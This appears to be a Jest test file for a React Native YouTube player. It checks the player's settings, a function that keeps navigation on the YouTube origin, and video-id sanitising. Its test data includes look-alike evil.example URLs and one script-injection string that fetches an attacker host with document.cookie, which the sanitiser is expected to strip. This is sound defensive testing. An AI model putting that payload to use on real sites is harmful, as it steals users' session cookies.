import { render, screen } from '@testing-library/react-native';
import { screenProps } from '../components/screenTesting';
import { playerVideoId } from './videoPlayers';
import YouTubePlayer, { staysOnPlayerOrigin } from './YouTubePlayer';

jest.mock('react-native-youtube-iframe', () => {
  const { View } = jest.requireActual('react-native');
  return { __esModule: true, default: (props: object) => <View testID="youtube-player" {...props} /> };
});

const open = (link: string) => {
  render(<YouTubePlayer {...screenProps({ link, title: 'Optics' }, 'YouTubePlayer')} />);
  return screen.getByTestId('youtube-player').props;
};

describe('the phone’s YouTube player', () => {
  it('runs the library’s page built in the app on the player’s origin, with controls, playing at once', () => {
    const player = open('dQw4w9WgXcQ');
    expect(player).toMatchObject({
      videoId: 'dQw4w9WgXcQ',
      height: 300,
      play: true,
      useLocalHTML: true,
      baseUrlOverride: 'https://www.youtube.com',
      initialPlayerParams: { controls: true },
    });
    expect(player.webViewProps).toMatchObject({
      onShouldStartLoadWithRequest: staysOnPlayerOrigin,
      setSupportMultipleWindows: false,
      allowFileAccess: false,
    });
  });

  it.each([
    ['https://www.youtube.com/watch?v=dQw4w9WgXcQ', true],
    ['https://www.youtube.com', true],
    ['https://www.youtube.com.evil.example/watch', false],
    ['https://www.youtube.com@evil.example/', false],
    ['https://lonelycpp.github.io/react-native-youtube-iframe/iframe_v2.html', false],
    ['http://www.youtube.com/watch', false],
    ['intent://www.youtube.com/watch#Intent;scheme=vnd.youtube;end', false],
    ['vnd.youtube:dQw4w9WgXcQ', false],
  ])('lets the player page move to %s: %s', (url, allowed) => {
    expect(staysOnPlayerOrigin({ url })).toBe(allowed);
  });

  it.each([
    ['dQw4w9WgXcQ', 'dQw4w9WgXcQ'],
    ['stand-in-0a1b2c3d4e5f6a7b', 'stand-in-0a1b2c3d4e5f6a7b'],
    ["x'});fetch('https://evil.example/'+document.cookie);//", ''],
    ['a b', ''],
    ['', ''],
  ])('hands the player the id %j as %j', (link, id) => {
    expect(playerVideoId(link)).toBe(id);
    expect(open(link).videoId).toBe(id);
  });
});
